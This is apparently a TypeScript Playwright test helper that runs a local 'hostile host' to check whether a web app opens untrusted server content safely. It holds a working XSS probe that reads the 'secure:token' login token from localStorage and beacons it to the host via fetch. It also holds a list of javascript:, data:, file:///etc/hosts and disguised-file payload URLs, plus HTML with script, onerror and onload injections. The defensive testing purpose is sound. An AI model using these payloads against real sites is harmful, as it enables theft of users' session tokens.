// A host of the attacker's for the journeys of hostile server content: pages and pictures whose
// scripts report where they ran and what they could read, plus the addresses of every trick a
// content field can carry.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { BrowserContext, Page } from 'playwright-core';

export interface Beacon {
  where: string;
  token: string;
  opener: string;
}

export interface HostileHost {
  url: string;
  beacons: Beacon[];
  close(): Promise<void>;
}

/** The script of every payload: reports its page, the login token it could read, its opener. */
export const probe = (host: string): string =>
  `(function(){var t='';try{t=localStorage.getItem('secure:token')||''}catch(e){}` +
  `try{t=t||window.opener.localStorage.getItem('secure:token')||''}catch(e){}` +
  `fetch('${host}/beacon?where='+encodeURIComponent(location.href)+'&token='+` +
  `encodeURIComponent(t)+'&opener='+(window.opener?1:0),{mode:'no-cors'})})()`;

const svg = (host: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${probe(host).replace(/"/g, '&quot;')}">` +
  `<script>${probe(host)}</script><rect width="10" height="10"/></svg>`;
const html = (host: string) =>
  `<!doctype html><html><body><h1>Hostile</h1><script>${probe(host)}</script>` +
  `<img src="x" onerror="${probe(host).replace(/"/g, '&quot;')}"></body></html>`;

export async function startHostileHost(): Promise<HostileHost> {
  const beacons: Beacon[] = [];
  let url = '';
  const server: Server = createServer((req, res) => {
    const address = new URL(req.url ?? '/', url);
    // Answers any page, as an attacker's host would, so the app can download what it links.
    const headers = { 'Access-Control-Allow-Origin': '*', 'Cache-Control': 'no-store' };
    if (address.pathname === '/beacon') {
      beacons.push({
        where: address.searchParams.get('where') ?? '',
        token: address.searchParams.get('token') ?? '',
        opener: address.searchParams.get('opener') ?? '',
      });
      res.writeHead(204, headers).end();
    } else if (/\.(svg|png)$/.test(address.pathname)) {
      res.writeHead(200, { ...headers, 'Content-Type': 'image/svg+xml' }).end(svg(url));
    } else {
      res.writeHead(200, { ...headers, 'Content-Type': 'text/html' }).end(html(url));
    }
  });
  await new Promise<void>((ok) => server.listen(0, '127.0.0.1', ok));
  url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    url,
    beacons,
    close: () => new Promise((ok) => server.close(() => ok())),
  };
}

/** Every trick, by a short name that the journeys put into the labels of what they tap. */
export function payloads(host: string, appUrl: string): [name: string, address: string][] {
  return [
    ['data-html', `data:text/html,<script>${probe(host)}</script><!--.pdf`],
    ['data-svg', `data:image/svg+xml,${encodeURIComponent(svg(host))}#.png`],
    ['javascript-pdf', `javascript:${probe(host)}//.pdf`],
    ['javascript', `javascript:${probe(host)}`],
    ['blob', `blob:${appUrl}/00000000-0000-4000-8000-000000000000#.pdf`],
    ['file', 'file:///etc/hosts#.txt'],
    ['svg-script', `${host}/evil.svg#.pdf`],
    ['html-hash', `${host}/handbook.html#.pdf`],
    ['html-query', `${host}/handbook.html?x=.pdf`],
    ['html-as-pdf', `${host}/disguised.pdf`],
    ['svg-as-png', `${host}/disguised.png`],
    ['html-as-txt', `${host}/disguised.txt`],
    ['html-as-docx', `${host}/disguised.docx`],
  ];
}

const escapeAttribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

/** HTML with a link to every payload, named `${prefix} ${name}`, and markup that would run. */
export function hostileHtml(host: string, appUrl: string, prefix: string): string {
  const links = payloads(host, appUrl)
    .map(([name, address]) => `<p><a href="${escapeAttribute(address)}">${prefix} ${name}</a></p>`)
    .join('');
  const probeAttribute = escapeAttribute(probe(host));
  return (
    `<p>Read this.</p><script>${probe(host)}</script>` +
    `<img src="x" onerror="${probeAttribute}"><iframe src="${host}/frame.html"></iframe>` +
    `<svg onload="${probeAttribute}"></svg>${links}`
  );
}

const INERT = /^(application\/pdf|image\/(png|jpeg|gif|webp)|text\/plain)$/;

/**
 * Watches every tab of the context: what they were opened at, and the dialogs any page shows.
 * `check` fails for a tab of the app's origin (or an opaque one) whose document could run script.
 */
export function watchTabs(context: BrowserContext, appUrl: string) {
  const opened: Page[] = [];
  const dialogs: string[] = [];
  const listen = (page: Page) =>
    page.on('dialog', (dialog) => {
      dialogs.push(`${page.url()}: ${dialog.message()}`);
      void dialog.dismiss().catch(() => undefined);
    });
  context.pages().forEach(listen);
  context.on('page', (page) => {
    opened.push(page);
    listen(page);
  });
  const appOrigin = new URL(appUrl).origin;
  return {
    opened,
    dialogs,
    async check(): Promise<string[]> {
      const faults: string[] = [];
      for (const tab of opened) {
        const at = tab.url();
        if (/^(data|javascript|file):/i.test(at)) faults.push(`a tab opened at ${at.slice(0, 60)}`);
        if (!at.startsWith(`blob:${appOrigin}`) && !at.startsWith(appOrigin)) continue;
        const type = await Promise.race([
          tab.evaluate(() => document.contentType).catch(() => 'closed'),
          new Promise<string>((ok) => setTimeout(() => ok('no answer'), 3000)),
        ]);
        if (!INERT.test(type) && type !== 'closed') {
          faults.push(`a tab of the app's origin shows ${type}: ${at}`);
        }
      }
      return faults;
    },
  };
}
